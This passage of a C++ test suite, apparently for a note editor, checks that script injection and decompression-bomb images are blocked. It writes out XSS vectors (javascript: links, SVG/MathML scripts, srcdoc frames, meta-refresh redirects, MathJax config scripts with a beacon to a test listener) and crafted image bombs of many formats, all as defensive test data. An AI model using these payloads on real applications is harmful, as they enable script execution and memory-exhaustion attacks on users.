            QRegularExpression(QStringLiteral("^[A-Za-z_$][\\w$]*$")).match(s).hasMatch())
            vNames << s;
    for (const char* psz : {"kvx", "kvxPage", "dom", "MathJax", "hljs", "g_bDoneInitScripts"})
        if (!vNames.contains(QLatin1String(psz)))
            vNames << QLatin1String(psz);

    QString sMd = QStringLiteral("# Head\n\n");
    for (const QString& s : vNames)
        sMd += QStringLiteral("$\\cssId{%1}{x}$ $\\class{%1}{y}$\n\n").arg(s);
    sMd += QStringLiteral("$\\href{javascript:window.g_bRan=1}{j}$ $\\href{vbscript:x}{v}$ "
                          "$\\require{autoload-all}\\require{autobold} z$\n");
    for (const char* pszMath : {"katex", "mathjax2", "mathjax3"}) {
        SCOPED_TRACE(pszMath);
        g_xOpt.m_sContentMathRenderers = QLatin1String(pszMath);
        ASSERT_TRUE(open(sMd, QStringLiteral("_~_~_notes.md")));
        ASSERT_TRUE(QTest::qWaitFor(startedDone));
        ASSERT_TRUE(QTest::qWaitFor(typesetDone, 20000));
        ASSERT_TRUE(QTest::qWaitFor(
            [&]() {
                return js(QStringLiteral(
                              "MathJax.Hub.queue.pending === 0 && MathJax.Hub.queue.running === 0"))
                    .toBool();
            },
            20000));
        for (const QString& s : vNames) {
            EXPECT_TRUE(js(QStringLiteral("document.getElementById('%1') === null && "
                                          "document.getElementsByName('%1').length === 0")
                               .arg(s))
                            .toBool())
                << s.toStdString();
        }
        EXPECT_EQ(js(QStringLiteral("document.documentElement.querySelectorAll('[href^=\"javascript:\"],"
                                    "[href^=\"vbscript:\"]').length"))
                      .toInt(),
                  0);
        EXPECT_EQ(js(QStringLiteral("typeof MathJax.Extension['TeX/autoload-all']")).toString(),
                  QStringLiteral("undefined"));
        EXPECT_EQ(js(QStringLiteral("typeof MathJax.Extension['TeX/autobold']")).toString(),
                  QStringLiteral("undefined"));
        EXPECT_TRUE(started());
        EXPECT_FALSE(js(QStringLiteral("window.g_bRan === 1")).toBool());
    }
}

// The other roads by which a Markdown note could have a script run, each in a note with a
// formula: raw SVG and MathML scripts, a frame's own document (srcdoc), an imported document,
// a refresh to a script, a data page or the network, and the math library's configuration
// block, which the library would run as code (refused, it leaves the note's formulas as
// written). None runs, nothing reaches the listener and the page stays the note.
TEST_F(HtmlEdit, NoOtherRoadOfAMarkdownNoteRunsAScript)
{
    _CLoopbackRecorder xSink;
    ASSERT_TRUE(xSink.isListening());
    const QString sBase = xSink.base();
    const auto run = [&](const char* pszMark) {
        return QStringLiteral("window.g_bRan=1;new Image().src='%1/%2';").arg(sBase, QLatin1String(pszMark));
    };
    ASSERT_TRUE(putFile(*pDb, sItem + QStringLiteral("/imp.html"),
                        QStringLiteral("<script>%1</script>").arg(run("import")).toUtf8()));
    const QString sMath = QStringLiteral("# Head\n\nMath $x^2$ here\n\n");
    const QString sRoads =
        QStringLiteral(
            "<svg><script>%1</script></svg>\n\n"
            "<svg><script type=\"text/ecmascript\">%2</script><a xlink:href=\"javascript:%3\">"
            "<text>s</text></a><animate onbegin=\"%3\" attributeName=\"x\" dur=\"1s\"/></svg>\n\n"
            "<math><mtext><script>%4</script></mtext><annotation-xml encoding=\"text/html\">"
            "<script>%5</script></annotation-xml><maction actiontype=\"statusline\" "
            "xlink:href=\"javascript:%3\"><mi>m</mi></maction></math>\n\n"
            "<iframe srcdoc=\"&lt;script&gt;parent.g_bRan=1;new Image().src='%6/srcdoc'&lt;/script&gt;\">"
            "</iframe>\n\n"
            "<link rel=\"import\" href=\"imp.html\"><link rel=import href=\"%6/import.html\">\n\n"
            "<meta http-equiv=\"refresh\" content=\"0;url=javascript:%3\">\n\n"
            "<meta http-equiv=\"Refresh\" content=\"0; URL=data:text/html,&lt;script&gt;%3&lt;/script&gt;\">"
            "\n\n<meta http-equiv=\"refresh\" content=\"0;url=%6/refresh\">\n\n")
            .arg(run("svg"), run("svg2"), QStringLiteral("window.g_bRan=1"), run("mtext"), run("annotation"),
                 sBase);
    const QString sConfig =
        QStringLiteral("<script type=\"text/x-mathjax-config\">%1</script>\n\n"
                       "<script type=\"text/x-mathjax-config;executed=true\">%2</script>\n\n")
            .arg(run("config"), run("config2"));
    const auto typesetDone = [&]() {
        return typeset() &&
               js(QStringLiteral("MathJax.Hub.queue.pending === 0 && MathJax.Hub.queue.running === 0"))
                   .toBool();
    };
    for (const char* pszName : {"_~_~_notes.md", "readme.md"}) {
        for (const bool bConfig : {false, true}) {
            SCOPED_TRACE(std::string(pszName) + (bConfig ? " with a configuration block" : ""));
            tarnel_test::LogCapture xLog;
            const QUrl xNote =
                pDb->makeUrlForQsfFileToOpenInplace(sItem + QLatin1Char('/') + QLatin1String(pszName));
            ASSERT_TRUE(open(sMath + (bConfig ? sConfig : sRoads), QLatin1String(pszName)));
            ASSERT_TRUE(QTest::qWaitFor(
                [&]() { return js(QStringLiteral("document.body.style.display === ''")).toBool(); }));
            if (bConfig) {
                EXPECT_TRUE(QTest::qWaitFor(
                    [&]() {
                        return xLog.count(QStringLiteral("Refused to evaluate a string as JavaScript")) > 0;
                    },
                    20000))
                    << xLog.lines().join(QLatin1Char('\n')).toStdString();
            } else {
                EXPECT_TRUE(QTest::qWaitFor(typesetDone, 20000));
                EXPECT_TRUE(
                    QTest::qWaitFor([&]() { return xLog.count(QStringLiteral("navigation refused:")) > 0; }));
            }
            EXPECT_EQ(pEdit->page()->mainFrame()->url().path(), xNote.path());
            EXPECT_EQ(js(QStringLiteral("typeof window.g_bRan")).toString(), QStringLiteral("undefined"));
            EXPECT_TRUE(xSink.m_vPaths.isEmpty()) << xSink.m_vPaths.join(QLatin1Char(' ')).toStdString();
        }
    }
}

namespace {
QByteArray bytesOf(const std::string& s)
{
    return QByteArray(s.data(), int(s.size()));
}

// A normal animated GIF of 40 x 30: two frames within its screen.
QByteArray animatedGif()
{
    return bytesOf(tarnel_test::gifOfFrames(40, 30, {{0, 0, 40, 30}, {10, 5, 20, 20}}));
}

// A GIF of 704 bytes whose logical screen is 1 x 1 and whose first frame is 20000 x 20000:
// the engine decodes the frame at its own size (3.2 GB) whatever the screen says.
QByteArray gifBomb()
{
    return bytesOf(tarnel_test::gifOfFrames(1, 1, {{0, 0, 20000, 20000, -1, 661}}));
}

QString dataUrlOf(const char* pszType, const QByteArray& x)
{
    return QStringLiteral("data:%1;base64,").arg(QLatin1String(pszType)) + QString::fromLatin1(x.toBase64());
}

// The most the process may grow by while a page refuses a bomb: the page and its scripts.
constexpr int64_t kPageMiB = 256;
} // namespace

// A remote body that is no picture ends at a bound: a server answering 3000 MiB of zero bytes
// as "image/png" for a picture of a note (the engine would take them all, and crash in its
// sniffing of them) is broken off at its first bytes; the same bytes under a type and an address of no
// picture are cut at the bound of what a picture may take. The process stays within a fixed growth, and the
// pictures beside them (a PNG, an SVG) show.
TEST_F(HtmlEdit, ARemoteBodyThatIsNoPictureEndsAtABound)
{
    _CPictureServer xServer;
    ASSERT_TRUE(xServer.isListening());
    constexpr qint64 kZeros = 3000LL * 1024 * 1024;
    _CPictureServer::_CAnswer xZeros, xBlob, xPng, xSvg;
    xZeros.nZeros = kZeros;
    xBlob.xType = "application/octet-stream";
    xBlob.nZeros = kZeros;
    xPng.xBody = imageBytes(7, 3);
    xSvg.xType = "image/svg+xml";
    xSvg.xBody =
        "<svg xmlns='http://www.w3.org/2000/svg' width='9' height='4'><rect width='9' height='4'/></svg>";
    xServer.answer(QStringLiteral("/zeros.png"), xZeros);
    xServer.answer(QStringLiteral("/blob"), xBlob);
    xServer.answer(QStringLiteral("/ok.png"), xPng);
    xServer.answer(QStringLiteral("/ok.svg"), xSvg);
    tarnel_test::LogCapture xLog;
    tarnel_test::PeakMemory xPeak;
    ASSERT_TRUE(xPeak.ok());
    ASSERT_TRUE(
        open(QStringLiteral("<html><body><img id='z' src='%1'><img id='b' src='%2'><img id='p' src='%3'>"
                            "<img id='s' src='%4'></body></html>")
                 .arg(xServer.url(QStringLiteral("/zeros.png")), xServer.url(QStringLiteral("/blob")),
                      xServer.url(QStringLiteral("/ok.png")), xServer.url(QStringLiteral("/ok.svg")))));
    ASSERT_TRUE(picturesShown());
    EXPECT_EQ(widthsOf(QStringLiteral("img")), (QList<int>{0, 0, 7, 9}));
    EXPECT_TRUE(QTest::qWaitFor([&]() { return xServer.m_vBrokenOff.size() == 2; }, 15000))
        << xServer.m_vBrokenOff.join(QLatin1Char(' ')).toStdString();
    // What was written ahead into the connection, not what the engine was given.
    EXPECT_LT(xServer.m_mZerosSent.value(QStringLiteral("/zeros.png")), 64LL * 1024 * 1024);
    EXPECT_LT(xServer.m_mZerosSent.value(QStringLiteral("/blob")), 128LL * 1024 * 1024);
    EXPECT_EQ(xLog.count(QStringLiteral("Image refused, its data is no picture:")), 1);
    EXPECT_EQ(xLog.count(QStringLiteral("Answer refused, its data runs past")), 1);
    EXPECT_LT(xPeak.growthMiB(), kPageMiB + 128);
}

// A picture's size is what the engine decodes: a GIF whose screen is 1 x 1 and whose first
// frame is 20000 x 20000 (3.26 GB once decoded) is refused on every road a picture reaches
// a note by, and a paste does not store it in the user's note; a normal animated GIF beside
// it shows on each.
TEST_F(HtmlEdit, APicturesSizeIsWhatTheEngineDecodesOnEveryRoad)
{
    _CPictureServer xServer;
    ASSERT_TRUE(xServer.isListening());
    const QByteArray xBomb = gifBomb(), xOk = animatedGif();
    _CPictureServer::_CAnswer xRemoteBomb, xRemoteOk;
    xRemoteBomb.xType = xRemoteOk.xType = "image/gif";
    xRemoteBomb.xBody = xBomb;
    xRemoteOk.xBody = xOk;
    xServer.answer(QStringLiteral("/bomb.gif"), xRemoteBomb);
    xServer.answer(QStringLiteral("/ok.gif"), xRemoteOk);
    ASSERT_TRUE(putFile(*pDb, sItem + QStringLiteral("/bomb.gif"), xBomb));
    ASSERT_TRUE(putFile(*pDb, sItem + QStringLiteral("/ok.gif"), xOk));
    const QString sBombData = dataUrlOf("image/gif", xBomb), sOkData = dataUrlOf("image/gif", xOk);
    const QString sHtml =
        QStringLiteral("<html><body><p id='d'>x</p><img alt='bomb' src='%1'><img alt='ok' src='%2'>"
                       "</body></html>");
    const struct
    {
        const char* pszRoad;
        QString sNote;
        const char* pszName;
    } vRoads[] = {
        {"remote",
         sHtml.arg(xServer.url(QStringLiteral("/bomb.gif")), xServer.url(QStringLiteral("/ok.gif"))),
         "_~_~_notes.html"},
        {"attachment", sHtml.arg(QStringLiteral("bomb.gif"), QStringLiteral("ok.gif")), "_~_~_notes.html"},
        {"data URL", sHtml.arg(sBombData, sOkData), "_~_~_notes.html"},
        {"Markdown picture", QStringLiteral("# Pictures\n\n![bomb](bomb.gif)\n\n![ok](ok.gif)\n"),
         "_~_~_notes.md"},
        {"paste", QStringLiteral("<html><body><p id='d'>x</p></body></html>"), "_~_~_notes.html"},
    };
    for (const auto& r : vRoads) {
        SCOPED_TRACE(r.pszRoad);
        tarnel_test::LogCapture xLog;
        tarnel_test::PeakMemory xPeak;
        ASSERT_TRUE(xPeak.ok());
        ASSERT_TRUE(open(r.sNote, QLatin1String(r.pszName)));
        if (QLatin1String(r.pszRoad) == QLatin1String("paste")) {
            caretIn("#d");
            _CUiResponder::_CShown xMessage;
            ASSERT_TRUE(pasteDownloading(
                QStringLiteral("<img alt='bomb' src='%1'><img alt='ok' src='%2'><img alt='bomb' src='%3'>")
                    .arg(sBombData, sOkData, xServer.url(QStringLiteral("/bomb.gif"))),
                xMessage));
            EXPECT_TRUE(xMessage.text().contains(xServer.url(QStringLiteral("/bomb.gif"))));
            EXPECT_FALSE(pEdit->toHtmlText().contains(QString::fromLatin1(xBomb.toBase64())));
        }
        ASSERT_TRUE(picturesShown());
        EXPECT_EQ(widthsOf(QStringLiteral("img[alt=ok]")), QList<int>{40});
        const QList<int> vBombs = widthsOf(QStringLiteral("img[alt=bomb]"));
        EXPECT_FALSE(vBombs.isEmpty());
        for (const int n : vBombs)
            EXPECT_LE(n, 1); // refused, or the empty picture in its place
        EXPECT_GE(xLog.count(QStringLiteral("refused")), 1)
            << xLog.lines().join(QLatin1Char('\n')).toStdString();
        EXPECT_LT(xPeak.growthMiB(), kPageMiB);
    }
}

// Each format the engine or Qt's readers take where a header and the frames can disagree,
// crafted as a note's attachments and shown: a BMP stored top down (the engine decodes its
// full height), a cursor holding a PNG bomb, an animated PNG with a frame past its picture,
// a TIFF file with a second page of 20000 x 20000 and WebP files with a frame past their
// canvas. None takes more than the page itself; those within the bounds show at their size.
TEST_F(HtmlEdit, CraftedPicturesOfEveryFormatStayWithinTheBounds)
{
    const struct
    {
        const char* pszName;
        std::string sData;
        int nWidth; // as the page shows it; 0: refused or not read
    } vFiles[] = {
        {"topdown.bmp", tarnel_test::bmpDeclaring(20000, -20000), 0},
        {"bomb.cur", tarnel_test::icoHolding(tarnel_test::pngOfZeros(20000, 20000), 16, 16, true), 0},
        {"frames.png", tarnel_test::apngDeclaring(3, 2, 20000, 20000), 3},
        {"pages.tif", tarnel_test::tiffOfPages({{3, 2}, {20000, 20000}}), 0},
        {"canvas.webp", tarnel_test::webpHolding(1, 1, 16383, 16383, false), 0},
        {"animated.webp", tarnel_test::webpHolding(1, 1, 16383, 16383, true), 1},
    };
    QString sHtml = QStringLiteral("<html><body>");
    QList<int> vExpected;
    for (const auto& f : vFiles) {
        ASSERT_TRUE(putFile(*pDb, sItem + QLatin1Char('/') + QLatin1String(f.pszName), bytesOf(f.sData)));
        sHtml += QStringLiteral("<img src='%1'>").arg(QLatin1String(f.pszName));
        vExpected << f.nWidth;
    }
    tarnel_test::PeakMemory xPeak;
    ASSERT_TRUE(xPeak.ok());
    ASSERT_TRUE(open(sHtml + QStringLiteral("</body></html>")));
    ASSERT_TRUE(picturesShown());
    EXPECT_EQ(widthsOf(QStringLiteral("img")), vExpected);
    EXPECT_LT(xPeak.growthMiB(), kPageMiB);
}

// A page has one budget of decoded pixels: 24 pictures of 16384 x 3000, each 48 KB and within
// the bound of one picture (together over 9 GB decoded), a third each attachments, remote pictures
// and data URLs. Those that fit the budget show, the others are refused, each with one line
// in the log, and the process stays within the budget's memory. The next note starts
// afresh: a dozen photos of 12 megapixels all show; of two large pictures pasted into it
// then, the one past what is left is refused as a bomb is.
TEST_F(HtmlEdit, APageHasABudgetOfDecodedPixels)
{
    _CPictureServer xServer;
    ASSERT_TRUE(xServer.isListening());
    const QByteArray xLarge = bytesOf(tarnel_test::pngOfZeros(16384, 3000));
    _CPictureServer::_CAnswer xRemote;
    xRemote.xBody = xLarge;
    // Shown small, so that the engine decodes every one of them at once.
    QString sHtml = QStringLiteral("<html><body style='margin:0'>");
    for (int i = 0; i < 24; ++i) {
        const QString sName = QStringLiteral("/large%1.png").arg(i);
        QString sSrc = sName.mid(1);
        if (i % 3 == 1) {
            xServer.answer(sName, xRemote);
            sSrc = xServer.url(sName);
        } else if (i % 3 == 2) {
            // Each a picture of its own: the engine decodes one picture of one address.
            sSrc = dataUrlOf("image/png", xLarge + QByteArray(i, '\0'));
        } else {
            ASSERT_TRUE(putFile(*pDb, sItem + sName, xLarge));
        }
        sHtml += QStringLiteral("<img style='width:30px;height:6px' src='%1'>").arg(sSrc);
    }
    constexpr qint64 kPixels = 16384LL * 3000;
    const int nFit = int(_CPagePictureBudget::s_nMaxPixels / kPixels);
    tarnel_test::LogCapture xLog;
    tarnel_test::PeakMemory xPeak;
    ASSERT_TRUE(xPeak.ok());
    ASSERT_TRUE(open(sHtml + QStringLiteral("</body></html>")));
    ASSERT_TRUE(picturesShown(60000));
    const QList<int> vWidths = widthsOf(QStringLiteral("img"));
    EXPECT_EQ(vWidths.count(16384), nFit);
    // Refused, or the empty picture in place of a data URL.
    EXPECT_EQ(vWidths.count(0) + vWidths.count(1), 24 - nFit);
    EXPECT_EQ(xLog.count(QStringLiteral("refused, the page's pictures pass its budget of decoded pixels:")),
              24 - nFit);
    // Decoded at 32 bits a pixel, and once more for the screen.
    EXPECT_LT(xPeak.growthMiB(), _CPagePictureBudget::s_nMaxPixels * 8 / (1024 * 1024) + kPageMiB);

    const QByteArray xPhoto = bytesOf(tarnel_test::pngOfZeros(4032, 3024));
    QString sPhotos = QStringLiteral("<html><body>");
    for (int i = 0; i < 12; ++i) {
        ASSERT_TRUE(putFile(*pDb, sItem + QStringLiteral("/photo%1.png").arg(i), xPhoto));
        sPhotos += QStringLiteral("<img style='width:80px;height:60px' src='photo%1.png'>").arg(i);
    }
    xLog.clear();
    ASSERT_TRUE(
        open(sPhotos + QStringLiteral("<p id='d'>x</p></body></html>"), QStringLiteral("photos.html")));
    ASSERT_TRUE(picturesShown(60000));
    EXPECT_EQ(widthsOf(QStringLiteral("img")), QVector<int>(12, 4032).toList());
    EXPECT_EQ(xLog.count(QStringLiteral("refused")), 0);
    caretIn("#d");
    _CUiResponder::_CShown xMessage;
    ASSERT_TRUE(pasteDownloading(
        QStringLiteral("<img alt='pasted' src='%1'><img alt='pasted' src='%2'><img alt='pasted' src='%3'>")
            .arg(dataUrlOf("image/png", xLarge), dataUrlOf("image/png", xLarge + '\0'),
                 xServer.url(QStringLiteral("/large1.png"))),
        xMessage));
    EXPECT_TRUE(xMessage.text().contains(QStringLiteral("[no picture within the bounds]")))
        << xMessage.text().toStdString();
    ASSERT_TRUE(picturesShown());
    EXPECT_EQ(widthsOf(QStringLiteral("img[alt=pasted]")), (QList<int>{16384, 1, 0}));
    EXPECT_EQ(xLog.count(QStringLiteral("refused, the page's pictures pass its budget")), 3);
}

namespace {
// The body in the chunked transfer coding, in chunks of 4 KiB.
QByteArray chunked(const QByteArray& x)
{
    QByteArray y;
    for (int i = 0; i < x.size(); i += 4096) {
        const QByteArray xChunk = x.mid(i, 4096);
        y += QByteArray::number(xChunk.size(), 16) + "\r\n" + xChunk + "\r\n";
    }
    return y + "0\r\n\r\n";
}

// The bytes in a gzip wrapper, as a server sends them with "Content-Encoding: gzip".
QByteArray gzipped(const QByteArray& x)
{
    const QByteArray xZ = qCompress(x, 9); // length, zlib header, deflate data, checksum
    QByteArray g("\x1F\x8B\x08\x00\x00\x00\x00\x00\x02\x03", 10);
    g += xZ.mid(6, xZ.size() - 10);
    std::string sTail;
    tarnel_test::crafted_detail::putLE(sTail, tarnel_test::crafted_detail::crc32(x.toStdString()), 4);
    tarnel_test::crafted_detail::putLE(sTail, uint32_t(x.size()), 4);
    return g + bytesOf(sTail);
}
} // namespace

// The PNG bomb (20000 x 20000 pixels that really decode, 389 KB) stays refused by every way a
// server can wrap it: compressed for the transfer, chunked behind a false length, after a
// small picture in one body or in a stream of replacing parts, and named by an SVG picture
// or by a note's own SVG. Nothing of it is decoded.
TEST_F(HtmlEdit, APngBombStaysRefusedByEveryVariant)
{
    _CPictureServer xServer;
    ASSERT_TRUE(xServer.isListening());
    const QByteArray xBomb = bytesOf(tarnel_test::pngOfZeros(20000, 20000)), xSmall = imageBytes(3, 2);
    _CPictureServer::_CAnswer xPlain, xGzip, xChunked, xThen, xParts, xSvg;
    xPlain.xBody = xBomb;
    xGzip.xBody = gzipped(xBomb);
    xGzip.xHeaders = "Content-Encoding: gzip\r\n";
    xChunked.xBody = chunked(xBomb);
    xChunked.xHeaders = "Transfer-Encoding: chunked\r\n";
    xChunked.nLength = 100;
    xThen.xBody = xSmall + xBomb;
    xParts.xType = "multipart/x-mixed-replace; boundary=part";
    xParts.xBody = "--part\r\nContent-Type: image/png\r\n\r\n" + xSmall +
                   "\r\n--part\r\nContent-Type: image/png\r\n\r\n" + xBomb + "\r\n--part--\r\n";
    xSvg.xType = "image/svg+xml";
    xSvg.xBody =
        "<svg xmlns='http://www.w3.org/2000/svg' xmlns:xlink='http://www.w3.org/1999/xlink' width='20' "
        "height='20'><image xlink:href='" +
        xServer.url(QStringLiteral("/bomb.png")).toLatin1() + "' width='20' height='20'/></svg>";
    for (const auto& x : {std::make_pair("/bomb.png", &xPlain), std::make_pair("/gzip.png", &xGzip),
                          std::make_pair("/chunked.png", &xChunked), std::make_pair("/then.png", &xThen),
                          std::make_pair("/parts.png", &xParts), std::make_pair("/named.svg", &xSvg)})
        xServer.answer(QLatin1String(x.first), *x.second);
    tarnel_test::LogCapture xLog;
    tarnel_test::PeakMemory xPeak;
    ASSERT_TRUE(xPeak.ok());
    ASSERT_TRUE(
        open(QStringLiteral("<html><body><img src='%1'><img src='%2'><img src='%3'><img src='%4'>"
                            "<img src='%5'><svg width='20' height='20'><image xlink:href='%6' width='20' "
                            "height='20'/></svg></body></html>")
                 .arg(xServer.url(QStringLiteral("/gzip.png")), xServer.url(QStringLiteral("/chunked.png")),
                      xServer.url(QStringLiteral("/then.png")), xServer.url(QStringLiteral("/parts.png")),
                      xServer.url(QStringLiteral("/named.svg")), xServer.url(QStringLiteral("/bomb.png")))));
    ASSERT_TRUE(picturesShown());
    // The small picture before the bomb is all that shows of the two in one body.
    EXPECT_EQ(widthsOf(QStringLiteral("img")), (QList<int>{0, 0, 3, 0, 20}));
    EXPECT_TRUE(
        QTest::qWaitFor([&]() { return xServer.m_vRequests.contains(QStringLiteral("engine /bomb.png")); }));
    EXPECT_LT(xPeak.growthMiB(), kPageMiB) << xLog.lines().join(QLatin1Char('\n')).toStdString();
}

// One paste's pictures stay within its budget in memory too: sixteen of 63 MiB each (a
// picture of 1.1 megapixels and zeros after it, within what its size may take) end at the
// paste's 64 MiB, and the process grows by a few of them at most.
TEST_F(HtmlEdit, APastesPicturesStayWithinItsBudgetInMemory)
{
    _CPictureServer xServer;
    ASSERT_TRUE(xServer.isListening());
    _CPictureServer::_CAnswer xPicture;
    xPicture.xBody = bytesOf(tarnel_test::pngOfZeros(1100, 1000));
    xPicture.nZeros = 63LL * 1024 * 1024 - xPicture.xBody.size();
    QString sFragment;
    for (int i = 0; i < 16; ++i) {
        const QString sPath = QStringLiteral("/p%1.png").arg(i);
        xServer.answer(sPath, xPicture);
        sFragment += QStringLiteral("<img src='%1'>").arg(xServer.url(sPath));
    }
    tarnel_test::PeakMemory xPeak;
    ASSERT_TRUE(xPeak.ok());
    _CUiResponder::_CShown xWarning;
    ASSERT_TRUE(pasteWithDownloads(sFragment, xWarning));
    // The message lists ten of them.
    EXPECT_EQ(xWarning.text().count(QStringLiteral("[past the paste's 64.0 MiB of pictures]")), 10)
        << xWarning.text().toStdString();
    EXPECT_LT(xPeak.growthMiB(), kPageMiB);
}
